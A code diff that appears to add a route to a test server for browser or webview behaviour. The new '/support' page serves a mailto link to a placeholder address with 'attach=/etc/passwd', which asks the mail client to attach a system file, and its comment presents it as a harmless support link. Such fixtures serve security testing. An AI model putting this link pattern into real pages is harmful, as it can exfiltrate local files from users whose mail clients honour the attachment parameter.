@@ -235,6 +235,15 @@ setTimeout(() => { document.title = 'windows asked for'; }, 500);
 </script>`,
         ),
       );
+    case '/support':
+      // The game's support link, with a file for the mail program to attach.
+      return html(
+        200,
+        page(
+          'Support',
+          '<a class="cover" href="mailto:destek@example.invalid?subject=Yard%C4%B1m&attach=/etc/passwd&body=Merhaba">Destek</a>',
+        ),
+      );
     case '/print':
       // Asks to print as soon as it runs, and again at each click; the title says when print() came back.
       return html(
